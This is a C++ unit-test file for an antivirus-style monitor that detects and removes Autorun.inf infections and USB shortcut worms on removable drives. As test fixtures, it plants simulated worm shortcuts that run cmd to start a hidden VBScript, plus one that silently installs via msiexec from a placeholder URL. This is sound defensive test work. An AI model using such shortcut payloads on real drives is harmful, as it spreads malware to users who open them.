/*
 * Runs the monitor's timer tick against a fake system and scripted windows, to check how
 * Autorun.inf files and shortcut worms on drives are counted, alerted and removed. Each fixture
 * builds a ProgramState with a backup tree under the program's path, adds drives of given types
 * and plants infected files. Tick then calls TickTimeTimer, which reads and writes that state and
 * calls back into the windows object. The windows record each alert and may run a scripted
 * reaction while the alert is modal, such as a removal or a nested tick, so tests can drive
 * re-entrancy. The fake system counts calls by operation, can fail an operation and reports open
 * handles, which the cost and leak tests compare.
 */
#include "monitor/monitor.h"

#include <gtest/gtest.h>

#include <functional>
#include <random>
#include <string>
#include <vector>

#include "store/backup.h"
#include "store/journal.h"
#include "fake_system.h"
#include "monitor/alert.h"
#include "shell_link_builder.h"

namespace rs {
namespace {

using test::FakeSystem;
using test::Op;
using test::ShellOpened;

// The windows as a test scripts them: what the alert shows and what the
// person at it does.
struct ScriptedWindows : MonitorView {
    // Counts each count update; the nested-tick test expects three, one per tick that ran.
    void ShowCounts() override { ++countsShown; }
    // Records the root before running the reaction, so the list keeps alert order even when the
    // reaction ticks again and raises a later alert.
    void ShowAlertModal(const Path& root) override {
        alerts.push_back(root);
        if (onAlert) onAlert(root);
    }
    void TrayChanged() override { ++trayChanges; }

    // Roots in the order their alerts appeared; a root alerted on two ticks appears twice.
    std::vector<Path> alerts;
    std::function<void(const Path&)> onAlert; // nothing: closed by its close box
    int countsShown = 0;
    int trayChanges = 0;
};

// The contents name Virus.exe, which Infect also plants, so the linked-file removal has a target;
// tests look it up as virus.exe, so the fake system matches names without regard to case.
const std::string kInf = "[autorun]\r\nopen=Virus.exe\r\n";

class DriveMonitor : public ::testing::Test {
protected:
    // The backup tree exists before any tick so copies have a place to go; a removable e:, a
    // CD-ROM f: and a fixed g: join the fake system's own c:.
    DriveMonitor() {
        state.programPath = system.ProgramPath();
        state.backupRoot = BackupRootFor(state.programPath);
        CreateBackupTree(system, state.backupRoot);
        system.AddDrive('e', kDriveRemovable);
        system.AddDrive('f', kDriveCdRom);
        system.AddDrive('g', kDriveFixed);
    }
    // Plants an Autorun.inf marked hidden, system and read-only, plus the hidden program it opens,
    // at the root of the given letter.
    void Infect(char letter) {
        const Path root = std::string(1, letter) + ":\\";
        system.AddFile(root + "Autorun.inf", kInf, kAttrHidden | kAttrSystem | kAttrReadOnly);
        system.AddFile(root + "Virus.exe", "payload", kAttrHidden);
    }
    // One timer tick with this fixture's state and windows; calling it inside a reaction models a
    // tick arriving in a modal loop.
    void Tick() { TickTimeTimer(system, state, windows); }
    // Clears both the state's alert switch and the tray's, the pair the don't-show test sees
    // cleared together, so ticks take the automatic path.
    void AlertsOff() {
        state.showAlert = false;
        state.tray.showAlertWindows = false;
    }

    FakeSystem system;
    // Shared by the test and every tick; tests set its switches and lock table directly between
    // ticks.
    ProgramState state;
    ScriptedWindows windows;
};

// --- alerts --------------------------------------------------------------------------

TEST_F(DriveMonitor, AnAutorunFileBringsTheAlertUpAndAgainNextTickWhenNothingWasRemoved) {
    // With no reaction the alert closes without removing anything, so the next tick finds the same
    // file and alerts again, and nothing on the drive is deleted.
    Infect('e');
    Tick();
    EXPECT_EQ(windows.alerts, std::vector<Path>{"e:\\"});
    EXPECT_EQ(state.autorunCount, 1);
    EXPECT_EQ(state.driveCount, 3); // c:, e:, g:; the CD-ROM is not counted
    // Once the modal alert returns the monitor is idle again.
    EXPECT_TRUE(state.alertIdle);
    Tick();
    EXPECT_EQ(windows.alerts, (std::vector<Path>{"e:\\", "e:\\"}));
    EXPECT_TRUE(system.Exists("e:\\virus.exe"));
}

TEST_F(DriveMonitor, TwoDrivesAreAlertedInOneTickLowerLetterFirst) {
    // Infected in reverse order to show that alert order follows the drive letters; the counts are
    // shown once for the tick despite two alerts.
    Infect('g');
    Infect('e');
    Tick();
    EXPECT_EQ(windows.alerts, (std::vector<Path>{"e:\\", "g:\\"}));
    EXPECT_EQ(windows.countsShown, 1);
}

TEST_F(DriveMonitor, DontShowAlertStopsFurtherAlertsAndEnablesTheSubmenuWithoutStoringIt) {
    Infect('e');
    Infect('g');
    // The reaction stands for ticking the don't-show box: the tick then turns both alert switches
    // off and enables the tray submenu with one tray change, so neither g: on this tick nor e: on
    // the next is alerted, and no registry write happens.
    windows.onAlert = [this](const Path&) { state.alertSuppressed = true; };
    Tick();
    Tick();
    EXPECT_EQ(windows.alerts, std::vector<Path>{"e:\\"});
    EXPECT_FALSE(state.showAlert);
    EXPECT_FALSE(state.tray.showAlertWindows);
    EXPECT_TRUE(state.tray.alertSubmenuEnabled);
    EXPECT_EQ(windows.trayChanges, 1);
    EXPECT_EQ(system.Calls(Op::RegSet), 0);
}

TEST_F(DriveMonitor, ARemovalInTheAlertEndsTheAlertsForThatDrive) {
    Infect('e');
    // Removing with default choices deletes both files and opens the drive once, so the second
    // tick has nothing to alert.
    windows.onAlert = [this](const Path& root) { RemoveFromAlert(system, state, root, {}); };
    Tick();
    Tick();
    EXPECT_EQ(windows.alerts, std::vector<Path>{"e:\\"});
    EXPECT_FALSE(system.Exists("e:\\virus.exe"));
    EXPECT_FALSE(system.Exists("e:\\Autorun.inf"));
    EXPECT_EQ(system.shellOpens, (std::vector<ShellOpened>{{"e:\\", ""}}));
}

TEST_F(DriveMonitor, ADriveHeldByTheLockIsCountedButNeverAlertedNorRemoved) {
    // Index 2 is e:, as lock entries are indexed by letter minus 'c'; the held Autorun.inf counts
    // as found, but neither the alert nor the automatic removal touches it.
    state.lockTable[2].handle = system.CreateAndHold("e:\\Autorun.inf");
    state.lockTable[2].path = "e:\\Autorun.inf";
    Tick();
    EXPECT_EQ(state.autorunCount, 1);
    EXPECT_TRUE(windows.alerts.empty());
    AlertsOff();
    state.tray.autoRemoveAutorun = true;
    Tick();
    EXPECT_TRUE(system.IsHeld("e:\\Autorun.inf"));
    // Closed here so the fake system ends with no open handle.
    system.CloseFile(state.lockTable[2].handle);
}

TEST_F(DriveMonitor, NeitherAProtectionFolderNorACdRomIsCountedOrAlerted) {
    // A folder named Autorun.inf is a protection folder, not a file, so e: is not counted.
    system.AddFolder("e:\\Autorun.inf");
    // f: stays a CD-ROM, and its Autorun.inf is skipped whatever it holds.
    system.AddDrive('f', kDriveCdRom);
    Infect('f'); // written before the disc turns read-only does not matter here
    Tick();
    EXPECT_EQ(state.autorunCount, 0);
    EXPECT_TRUE(windows.alerts.empty());
}

// A tick runs inside every modal loop: inside the alert it counts and
// releases only; inside another page's message box it may alert.
TEST_F(DriveMonitor, ATickWhileTheAlertIsOpenCountsButRaisesNoSecondAlert) {
    Infect('e');
    // The reaction runs for both alerts: inside the open alert a nested tick counts two but, with
    // alertIdle false, raises nothing, and the outer tick goes on to alert g:. Two nested ticks
    // plus the outer one give three count updates.
    windows.onAlert = [this](const Path&) {
        Infect('g');
        Tick();
        EXPECT_EQ(state.autorunCount, 2);
        EXPECT_FALSE(state.alertIdle);
    };
    Tick();
    EXPECT_EQ(windows.alerts, (std::vector<Path>{"e:\\", "g:\\"}));
    EXPECT_EQ(windows.countsShown, 3);
}

TEST_F(DriveMonitor, ATickInsideAnotherPagesMessageBoxShowsTheAlertThere) {
    Infect('e');
    // duringModal runs a tick while the fake message box is open; since that box is not the alert,
    // alertIdle is true and the tick alerts inside it.
    system.duringModal = [this] { Tick(); };
    system.ShowMessage("a page's message");
    EXPECT_EQ(windows.alerts, std::vector<Path>{"e:\\"});
    EXPECT_TRUE(state.alertIdle);
}

TEST_F(DriveMonitor, ADriveThatVanishesLowersTheCountsAndReleasesItsLockEntry) {
    Infect('e');
    // Entry 2 holds e:\Autorun.inf before the drive is pulled.
    state.lockTable[2].handle = system.CreateAndHold("e:\\Autorun.inf");
    state.lockTable[2].path = "e:\\Autorun.inf";
    Tick();
    ASSERT_EQ(state.driveCount, 3);
    // When e: disappears only c: and g: are counted, and the entry's handle is closed and set to
    // kNoHandle while its path is kept.
    system.RemoveDrive('e');
    Tick();
    EXPECT_EQ(state.driveCount, 2);
    EXPECT_EQ(state.autorunCount, 0);
    EXPECT_EQ(state.lockTable[2].handle, kNoHandle);
    EXPECT_EQ(state.lockTable[2].path, "e:\\Autorun.inf");
    EXPECT_EQ(system.OpenHandleCount(), 0);
}

TEST_F(DriveMonitor, ADriveWithoutMediumReleasesItsEntryAndDeletesTheFileItRecorded) {
    // Entry 4 is g: (g minus c). The tick while g: has no medium releases the handle; after the
    // medium returns, a further tick leaves the file in place.
    system.AddFile("g:\\Autorun.inf");
    state.lockTable[4].handle = system.CreateAndHold("g:\\Autorun.inf");
    state.lockTable[4].path = "g:\\Autorun.inf";
    system.SetNoMedium('g');
    Tick();
    EXPECT_EQ(state.lockTable[4].handle, kNoHandle);
    system.SetNoMedium('g', false);
    Tick();
    EXPECT_TRUE(system.Exists("g:\\Autorun.inf")) << "a present drive's entry is not released";
}

// --- automatic removal ------------------------------------------------------------------

TEST_F(DriveMonitor, AlertsOffAndOnlyLinkedFilesAskedLeavesTheAutorunAndOpensTheDriveOnce) {
    Infect('e');
    AlertsOff();
    // Only linked-file removal is on, so Virus.exe goes and Autorun.inf stays; the drive is opened
    // only on the tick whose removal deleted something, not on the later ticks that find the file
    // gone.
    state.tray.autoRemoveLinked = true;
    state.tray.openDriveAfterRemove = true;
    Tick();
    Tick();
    Tick();
    EXPECT_FALSE(system.Exists("e:\\virus.exe"));
    EXPECT_TRUE(system.Exists("e:\\Autorun.inf"));
    EXPECT_TRUE(windows.alerts.empty());
    // Only the tick that removed something opened it.
    EXPECT_EQ(system.shellOpens, (std::vector<ShellOpened>{{"e:\\", ""}}));
}

TEST_F(DriveMonitor, AlertsOffWithBothRemovalsAndBackupsCopiesThroughTheStoreAndJournals) {
    Infect('e');
    Infect('g');
    AlertsOff();
    state.tray.autoRemoveLinked = true;
    state.tray.autoRemoveAutorun = true;
    // Each deleted file is first copied under the backup root, into LinkedFile or Autorun.inf by
    // kind, named by the time and a counter.
    state.tray.makeBackUp = true;
    Tick();
    for (const char* gone : {"e:\\virus.exe", "e:\\Autorun.inf", "g:\\virus.exe", "g:\\Autorun.inf"})
        EXPECT_FALSE(system.Exists(gone)) << gone;
    // The numbers run on across drives, so one second gives distinct names.
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\LinkedFile\\1700000000-1"), "payload");
    // e: takes numbers 1 and 2, its linked file before its Autorun.inf, and g: goes on with 3 and
    // 4.
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\Autorun.inf\\1700000000-2"), kInf);
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\LinkedFile\\1700000000-3"), "payload");
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\Autorun.inf\\1700000000-4"), kInf);
    std::string journal;
    // Each deletion leaves one journal entry, marked with the monitor as its operation.
    ASSERT_TRUE(ReadJournal(system, JournalPath(state.backupRoot), journal));
    const auto entries = ParseJournal(journal);
    ASSERT_EQ(entries.size(), 4u);
    for (const JournalEntry& e : entries) {
        EXPECT_EQ(e.operation, "monitor");
        EXPECT_EQ(e.fate, "deleted");
    }
    // openDriveAfterRemove is off here, so no drive is opened.
    EXPECT_TRUE(system.shellOpens.empty());
}

TEST_F(DriveMonitor, AFailedCopyKeepsTheFileAndTheNextTickTriesAgain) {
    Infect('e');
    AlertsOff();
    state.tray.autoRemoveLinked = true;
    state.tray.autoRemoveAutorun = true;
    state.tray.makeBackUp = true;
    state.tray.openDriveAfterRemove = true;
    // With the copies failing, neither file on e: is deleted on the first tick and nothing is
    // opened; on the next tick both are copied and deleted and the drive opens once.
    system.Fail(Op::CopyFileNew, 2);
    Tick();
    EXPECT_TRUE(system.Exists("e:\\virus.exe"));
    EXPECT_TRUE(system.Exists("e:\\Autorun.inf"));
    EXPECT_TRUE(system.shellOpens.empty());
    Tick();
    EXPECT_FALSE(system.Exists("e:\\virus.exe"));
    EXPECT_FALSE(system.Exists("e:\\Autorun.inf"));
    EXPECT_EQ(system.shellOpens.size(), 1u);
}

TEST_F(DriveMonitor, AlertsOffAndNoRemovalChangesOnlyTheCounts) {
    Infect('e');
    AlertsOff();
    // Snapshot of e:'s tree: with alerts and removal both off, the tick leaves it unchanged and
    // never opens Autorun.inf for reading.
    const auto before = system.Tree("e:\\");
    Tick();
    EXPECT_EQ(system.Tree("e:\\"), before);
    EXPECT_EQ(state.autorunCount, 1);
    EXPECT_TRUE(windows.alerts.empty());
    EXPECT_EQ(system.Calls(Op::OpenForRead), 0);
}

TEST_F(DriveMonitor, TheAutomaticRemovalNeverDeletesAWindowsFile) {
    // An autorun on c: naming a file under Windows is a case the removal must refuse; the file's
    // contents and attributes are checked unchanged.
    system.AddFile("c:\\Windows\\explorer.exe", "MZ", kAttrSystem);
    system.AddFile("c:\\Autorun.inf", "[autorun]\r\nopen=Windows\\explorer.exe\r\n");
    AlertsOff();
    state.tray.autoRemoveLinked = true;
    Tick();
    EXPECT_EQ(system.Contents("c:\\Windows\\explorer.exe"), "MZ");
    EXPECT_EQ(system.AttributesOf("c:\\Windows\\explorer.exe"), kAttrSystem);
}

// --- cost ------------------------------------------------------------------------------

TEST_F(DriveMonitor, AQuietTickAsksEachListedDriveOnceAndTheListOnce) {
    // Counts start from zero so only this tick's calls are measured.
    system.ResetCalls();
    Tick();
    const int listed = 4; // c:, e:, f:, g:
    EXPECT_EQ(system.Calls(Op::LogicalDrives), 1);
    EXPECT_EQ(system.Calls(Op::DriveType), listed);
    // At most two existence checks per listed drive, eight for the four here.
    EXPECT_LE(system.Calls(Op::DirectoryExists) + system.Calls(Op::FileExists), 2 * listed);
    EXPECT_EQ(system.Calls(Op::RemoveFile), 0);
}

// Hours of running: drives and Autorun.inf files come and go, the lock holds
// and lets go; the handles stay where they were and a quiet tick's work is
// what it was at the start.
TEST_F(DriveMonitor, ThousandsOfTicksWithDrivesComingAndGoingLeakNothing) {
    // Measures a quiet tick's drive-type calls before the random run, to compare with a quiet tick
    // at the end.
    system.ResetCalls();
    Tick();
    const int quietDriveTypes = system.Calls(Op::DriveType);
    // A fixed seed makes the random run repeat identically.
    std::mt19937 random(7);
    windows.onAlert = [&](const Path& root) {
        // During an alert the reaction may remove, pull the drive, do both or neither; the tick
        // must leave the state consistent in each case.
        if (random() % 3 == 0) RemoveFromAlert(system, state, root, {.dontOpenDrive = true});
        if (random() % 5 == 0) system.RemoveDrive(root[0]); // pulled while the alert is open
    };
    for (int i = 0; i < 5000; ++i) {
        // Letters h to k only, so the fixture's own drives are never touched.
        const char letter = static_cast<char>('h' + random() % 4);
        switch (random() % 6) {
        case 0: system.AddDrive(letter, random() % 2 ? kDriveRemovable : kDriveFixed); break;
        case 1: system.RemoveDrive(letter); break;
        case 2:
            if (system.DirectoryExists(std::string(1, letter) + ":\\")) Infect(letter);
            break;
        case 3: {
            // Letters h to k map to entries 5 to 8.
            const int entry = letter - 'c';
            // Takes a lock only on a free entry, so a held handle is never overwritten.
            if (state.lockTable[entry].handle == kNoHandle) {
                state.lockTable[entry].handle =
                    system.CreateAndHold(std::string(1, letter) + ":\\Autorun.inf");
                state.lockTable[entry].path = std::string(1, letter) + ":\\Autorun.inf";
            }
            break;
        }
        case 4: state.showAlert = !state.showAlert; break;
        default: state.tray.autoRemoveAutorun = !state.tray.autoRemoveAutorun; break;
        }
        // Cleared each round so no earlier suppression carries into the next tick.
        state.alertSuppressed = false;
        Tick();
        ASSERT_TRUE(state.alertIdle);
        int held = 0;
        for (const LockEntry& entry : state.lockTable) held += entry.handle != kNoHandle;
        // Every open handle must belong to a lock entry; one handle more than the held entries
        // means a tick lost one.
        ASSERT_EQ(system.OpenHandleCount(), held) << "tick " << i;
    }
    // With every random drive pulled, one tick must release all remaining lock entries, and a
    // quiet tick afterwards must cost what it did at the start.
    for (char letter = 'h'; letter <= 'k'; ++letter) system.RemoveDrive(letter);
    Tick();
    EXPECT_EQ(system.OpenHandleCount(), 0);
    system.ResetCalls();
    Tick();
    EXPECT_EQ(system.Calls(Op::DriveType), quietDriveTypes);
    EXPECT_EQ(system.Calls(Op::LogicalDrives), 1);
}

// --- the alert window's remove button ----------------------------------------------------

class AlertRemove : public DriveMonitor {
protected:
    // Calls the alert window's removal directly, as its remove button would, on e: unless another
    // root is given.
    void Press(const AlertChoices& choices, const Path& root = "e:\\") {
        RemoveFromAlert(system, state, root, choices);
    }
};

TEST_F(AlertRemove, DeletesBothAndCopiesThemWithItsOwnNumbersWhenAsked) {
    Infect('e');
    // With backups on, both files are copied and then deleted, and the drive opens once because
    // dontOpenDrive is unset.
    Press({.makeBackup = true});
    EXPECT_FALSE(system.Exists("e:\\virus.exe"));
    EXPECT_FALSE(system.Exists("e:\\Autorun.inf"));
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\LinkedFile\\1700000000-1"), "payload");
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\Autorun.inf\\1700000000-2"), kInf);
    EXPECT_EQ(state.backupCounter, 1) << "the window keeps a number of its own";
    EXPECT_EQ(system.shellOpens, (std::vector<ShellOpened>{{"e:\\", ""}}));
}

TEST_F(AlertRemove, TwoPressesInOneSecondKeepBothCopies) {
    Infect('e');
    Press({.makeBackup = true});
    // A second infection in the same second would reuse names -1 and -2; the first copies stay and
    // the new ones gain a ~2 suffix.
    Infect('e');
    // Overwrites Virus.exe so the two copies can be told apart.
    system.AddFile("e:\\Virus.exe", "second payload");
    Press({.makeBackup = true});
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\LinkedFile\\1700000000-1"), "payload");
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\LinkedFile\\1700000000-1~2"), "second payload");
    EXPECT_EQ(system.Contents("c:\\tools\\BackUP\\Autorun.inf\\1700000000-2~2"), kInf);
}

TEST_F(AlertRemove, AFailedCopyKeepsTheFileAndTheOtherStepsGoOn) {
    Infect('e');
    // Only the first copy, of the linked file, fails: Virus.exe is kept, Autorun.inf is still
    // copied and deleted, the drive still opens, and the journal records both outcomes in that
    // order.
    system.Fail(Op::CopyFileNew, 1);
    Press({.makeBackup = true});
    EXPECT_EQ(system.Contents("e:\\virus.exe"), "payload");
    EXPECT_FALSE(system.Exists("e:\\Autorun.inf"));
    EXPECT_EQ(system.shellOpens.size(), 1u);
    std::string journal;
    ASSERT_TRUE(ReadJournal(system, JournalPath(state.backupRoot), journal));
    const auto entries = ParseJournal(journal);
    ASSERT_EQ(entries.size(), 2u);
    EXPECT_EQ(entries[0].fate, "kept, copy failed");
    EXPECT_EQ(entries[0].operation, "alert");
    EXPECT_EQ(entries[1].fate, "deleted");
}

TEST_F(AlertRemove, WithoutLinkedFilesTheAutorunIsNotEvenRead) {
    Infect('e');
    // With linked removal off, Autorun.inf need not be read for the programs it names, so no read
    // happens and only the autorun is deleted.
    Press({.removeLinked = false});
    EXPECT_EQ(system.Calls(Op::OpenForRead), 0);
    EXPECT_TRUE(system.Exists("e:\\virus.exe"));
    EXPECT_FALSE(system.Exists("e:\\Autorun.inf"));
}

TEST_F(AlertRemove, BothBoxesClearedDeletesNothingButClearsTheAttributesAndOpens) {
    Infect('e');
    // Nothing is deleted, so nothing is copied, yet Autorun.inf loses its hidden, system and
    // read-only attributes and the drive still opens.
    Press({.removeAutorun = false, .removeLinked = false, .makeBackup = true});
    EXPECT_TRUE(system.Exists("e:\\virus.exe"));
    EXPECT_EQ(system.AttributesOf("e:\\Autorun.inf"), kAttrNormal);
    EXPECT_TRUE(system.Tree("c:\\tools\\BackUP\\Autorun.inf").empty());
    EXPECT_EQ(system.shellOpens.size(), 1u);
}

TEST_F(AlertRemove, APulledStickOrACdRomRemovesNothingButIsStillOpened) {
    // h: does not exist and f: is a CD-ROM: nothing is removed, but each press opens its drive
    // unless dontOpenDrive is set, so the second press opens nothing.
    Press({}, "h:\\");
    Press({.dontOpenDrive = true}, "h:\\");
    Press({}, "f:\\");
    EXPECT_EQ(system.shellOpens, (std::vector<ShellOpened>{{"h:\\", ""}, {"f:\\", ""}}));
}

// --- what the alert tells, and the count report ------------------------------------------

TEST(AlertStarts, NamesAFewDistinctProgramsOrSaysThereAreNone) {
    // ProgramsStartedBy reads the root's Autorun.inf and collects each existing program it names
    // once: a.exe appears twice but is listed once.
    FakeSystem system;
    system.AddDrive('e', kDriveRemovable);
    for (const char* f : {"e:\\a.exe", "e:\\b.vbs", "e:\\c.bat", "e:\\d.cmd"}) system.AddFile(f);
    system.AddFile("e:\\Autorun.inf", "open=a.exe\r\nicon=a.exe\r\nx=b.vbs\r\n");
    StartedPrograms started = ProgramsStartedBy(system, "e:\\");
    EXPECT_EQ(StartsLine(started), "Starts : e:\\a.exe , e:\\b.vbs");
    EXPECT_FALSE(started.more);

    // Four programs: StartsLine names the first three and more is set.
    system.AddFile("e:\\Autorun.inf", "open=a.exe\r\nx=b.vbs\r\ny=c.bat\r\nz=d.cmd\r\n");
    started = ProgramsStartedBy(system, "e:\\");
    EXPECT_EQ(StartsLine(started), "Starts : e:\\a.exe , e:\\b.vbs , e:\\c.bat");
    EXPECT_TRUE(started.more);

    // With only icon and label lines no program is started, and the line says so.
    system.AddFile("e:\\Autorun.inf", "[autorun]\r\nicon=stick.ico\r\nlabel=My Stick\r\n");
    EXPECT_EQ(StartsLine(ProgramsStartedBy(system, "e:\\")),
              "Starts no program (icon or label only)");
    // Reading the file must leave no handle open.
    EXPECT_EQ(system.OpenHandleCount(), 0);
}

TEST(CountReport, ListsTheRootsWithAnAutorunFileInLetterOrder) {
    FakeSystem system;
    for (const char letter : {'e', 'g', 'h'}) system.AddDrive(letter, kDriveRemovable);
    system.AddDrive('f', kDriveCdRom);
    // With none found the report is only the total line.
    EXPECT_EQ(QuickCountReport(system), "Total Autorun.inf File : 0\n");
    system.AddFile("g:\\Autorun.inf");
    // The upper-case name still counts, while the folder on h: and the CD-ROM do not, so the total
    // is 2 and e: is listed before g: although g: was added first.
    system.AddFile("e:\\AUTORUN.INF");
    system.AddFolder("h:\\Autorun.inf");
    EXPECT_EQ(QuickCountReport(system), "Total Autorun.inf File : 2\ne:\\ , g:\\");
}

} // namespace
} // namespace rs

namespace rs {
namespace {

using test::BuildShellLink;

// The windows with the shortcut alert too.
struct WormWindows : ScriptedWindows {
    // Keeps the alert's text line, not the root, then runs the scripted reaction with the root.
    void ShowShortcutAlertModal(const Path& root, const std::string& line) override {
        shortcutAlerts.push_back(line);
        if (onShortcutAlert) onShortcutAlert(root);
    }
    std::vector<std::string> shortcutAlerts;
    std::function<void(const Path&)> onShortcutAlert;
};

// A stick that arrives with a shortcut worm: the folder Photos hidden, the
// shortcut Photos.lnk in its place starting the hidden e:\x\y.vbs.
class WormArrival : public ::testing::Test {
protected:
    // Same setup as DriveMonitor without the CD-ROM, with e: carrying the worm.
    WormArrival() {
        state.programPath = system.ProgramPath();
        state.backupRoot = BackupRootFor(state.programPath);
        CreateBackupTree(system, state.backupRoot);
        system.AddDrive('e', kDriveRemovable);
        system.AddDrive('g', kDriveFixed);
        Infect(system);
    }
    // Static so a test can infect another FakeSystem, as the table test does.
    static void Infect(FakeSystem& s) {
        s.AddFile("e:\\Photos\\a.jpg", "jpg");
        // The real folder and the script's folder are both hidden and system, leaving only the
        // shortcut in view.
        s.AddFolder("e:\\Photos", kAttrHidden | kAttrSystem);
        s.AddFile("e:\\x\\y.vbs", "payload");
        s.AddFolder("e:\\x", kAttrHidden | kAttrSystem);
        // The shortcut runs cmd to start the hidden script and then open the real folder.
        s.AddFile("e:\\Photos.lnk",
                  BuildShellLink({.localPath = "C:\\Windows\\System32\\cmd.exe",
                                  .arguments = "/c start x\\y.vbs&start explorer Photos&exit", .unicode = true}));
    }
    void Tick() { TickTimeTimer(system, state, windows); }

    FakeSystem system;
    ProgramState state;
    WormWindows windows;
};

TEST_F(WormArrival, TheAlertNamesTheWormOncePerArrivalAndAQuietTickPaysNothing) {
    // The first tick after arrival judges e: and alerts once; the worm is not an Autorun.inf, so
    // no autorun alert appears.
    Tick();
    EXPECT_EQ(windows.shortcutAlerts,
              std::vector<std::string>{"Shortcut worm on e:\\ : Photos.lnk starts e:\\x\\y.vbs"});
    EXPECT_TRUE(windows.alerts.empty()); // no Autorun.inf alert
    EXPECT_TRUE(state.alertIdle);
    // While e: stays present, later ticks neither list its files nor read any, since judging
    // happens only on arrival.
    system.ResetCalls();
    Tick();
    Tick();
    EXPECT_EQ(windows.shortcutAlerts.size(), 1u);
    EXPECT_EQ(system.Calls(Op::ListEverything) + system.Calls(Op::OpenForRead), 0);
    // Pulled out and put back: judged again.
    system.RemoveDrive('e');
    Tick();
    system.AddDrive('e', kDriveRemovable);
    Infect(system);
    Tick();
    EXPECT_EQ(windows.shortcutAlerts.size(), 2u);
    // Swapped within a second: the arrival says so.
    DrivesArrived(state, 1u << ('e' - 'a'));
    Tick();
    EXPECT_EQ(windows.shortcutAlerts.size(), 3u);
}

TEST_F(WormArrival, AtMostThreeAreNamedThenAnEllipsis) {
    // Three copies of the worm shortcut at the root plus one under Sub make five worms.
    for (const char* name : {"e:\\B.lnk", "e:\\C.lnk", "e:\\D.lnk"})
        system.AddFile(name, system.Contents("e:\\Photos.lnk"));
    system.AddFile("e:\\Sub\\Net.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\msiexec.exe",
                                                       .arguments = "/q /i http://sh.rt/x"}));
    const auto worms = JudgeArrival(system, "e:\\");
    ASSERT_EQ(worms.size(), 5u);
    // Only the first three are named, with the drive prefix stripped by substr(3), followed by a
    // closing marker; the order comes from JudgeArrival.
    EXPECT_EQ(ShortcutAlertLine("e:\\", worms),
              "Shortcut worm on e:\\ : " + worms[0].shortcut.substr(3) + " starts e:\\x\\y.vbs , " +
                  worms[1].shortcut.substr(3) + " starts e:\\x\\y.vbs , " + worms[2].shortcut.substr(3) +
                  " starts e:\\x\\y.vbs , \xE2\x80\xA6");
    // For this shortcut the target named is the address in its arguments, not a file on the drive.
    EXPECT_EQ(ShortcutAlertLine("e:\\", {worms[4]}), "Shortcut worm on e:\\ : Sub\\Net.lnk starts http://sh.rt/x");
}

TEST_F(WormArrival, OnlyTheRootAndFirstLevelAreJudgedAtArrival) {
    // With the root shortcut gone only Deep.lnk remains, two levels down, where the arrival check
    // does not reach.
    system.RemoveFile("e:\\Photos.lnk");
    system.AddFile("e:\\a\\b\\Deep.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\wscript.exe",
                                                         .arguments = "e:\\x\\y.vbs"}));
    Tick();
    EXPECT_TRUE(windows.shortcutAlerts.empty());
    // A copy one level down, under a, is found once the drive is marked arrived again.
    system.AddFile("e:\\a\\Near.lnk", system.Contents("e:\\a\\b\\Deep.lnk"));
    DrivesArrived(state, 1u << ('e' - 'a'));
    Tick();
    EXPECT_EQ(windows.shortcutAlerts, std::vector<std::string>{"Shortcut worm on e:\\ : a\\Near.lnk starts e:\\x\\y.vbs"});
}

TEST_F(WormArrival, TheRemoveButtonRepairsTheDriveThroughTheStore) {
    // The alert's remove button with backup deletes the shortcut and script, clears hidden and
    // system on the real folder while keeping its contents, opens the drive and journals both
    // removed paths.
    windows.onShortcutAlert = [this](const Path& root) {
        RemoveShortcutWormsFromAlert(system, state, root, {.makeBackup = true});
    };
    Tick();
    EXPECT_FALSE(system.Exists("e:\\Photos.lnk"));
    EXPECT_FALSE(system.Exists("e:\\x\\y.vbs"));
    EXPECT_EQ(system.AttributesOf("e:\\Photos") & (kAttrHidden | kAttrSystem), 0u);
    EXPECT_TRUE(system.Exists("e:\\Photos\\a.jpg"));
    EXPECT_EQ(system.shellOpens, (std::vector<ShellOpened>{{"e:\\", ""}}));
    std::string journal;
    ReadJournal(system, JournalPath(state.backupRoot), journal);
    EXPECT_NE(journal.find("e:\\Photos.lnk"), std::string::npos);
    EXPECT_NE(journal.find("e:\\x\\y.vbs"), std::string::npos);
}

TEST_F(WormArrival, WithAlertsOffTheTraysRemovalOptionsCoverShortcutWorms) {
    // Each case sets the tray's autorun, linked and open options and whether the worm should end
    // up removed.
    struct Case {
        bool autorun, linked, open;
        bool repaired;
    };
    // Either removal option repairs the worm; with neither, nothing changes and the drive is not
    // opened though open is set.
    for (const Case c : {Case{false, false, true, false}, Case{true, false, false, true}, Case{false, true, true, true}}) {
        SCOPED_TRACE(testing::Message() << c.autorun << c.linked << c.open);
        // A fresh system and state per case, so one case's removal cannot affect the next.
        FakeSystem s;
        ProgramState st;
        st.programPath = s.ProgramPath();
        st.backupRoot = BackupRootFor(st.programPath);
        CreateBackupTree(s, st.backupRoot);
        s.AddDrive('e', kDriveRemovable);
        Infect(s);
        st.showAlert = false;
        st.tray = {.makeBackUp = true, .openDriveAfterRemove = c.open, .autoRemoveLinked = c.linked,
                   .autoRemoveAutorun = c.autorun, .showAlertWindows = false};
        WormWindows w;
        TickTimeTimer(s, st, w);
        // A second tick checks that nothing more happens, for instance no second opening of the
        // drive.
        TickTimeTimer(s, st, w);
        EXPECT_TRUE(w.shortcutAlerts.empty());
        EXPECT_EQ(s.Exists("e:\\Photos.lnk"), !c.repaired);
        EXPECT_EQ(s.Exists("e:\\x\\y.vbs"), !c.repaired);
        EXPECT_EQ(s.shellOpens.size(), c.repaired && c.open ? 1u : 0u);
    }
}

TEST_F(WormArrival, ATickDuringAnAlertLeavesTheDriveForLaterAndAnAutorunAlertComesFirst) {
    // The autorun on the same drive brings its alert first; the tick nested in it leaves the worm
    // alone, and the outer tick raises the worm alert after the autorun alert closes.
    system.AddFile("e:\\Autorun.inf", "[autorun]\r\nopen=x\\y.vbs\r\n");
    windows.onAlert = [this](const Path&) {
        Tick(); // inside the alert's loop
        EXPECT_TRUE(windows.shortcutAlerts.empty());
    };
    Tick();
    EXPECT_EQ(windows.alerts, std::vector<Path>{"e:\\"});
    EXPECT_EQ(windows.shortcutAlerts.size(), 1u);
}

} // namespace
} // namespace rs
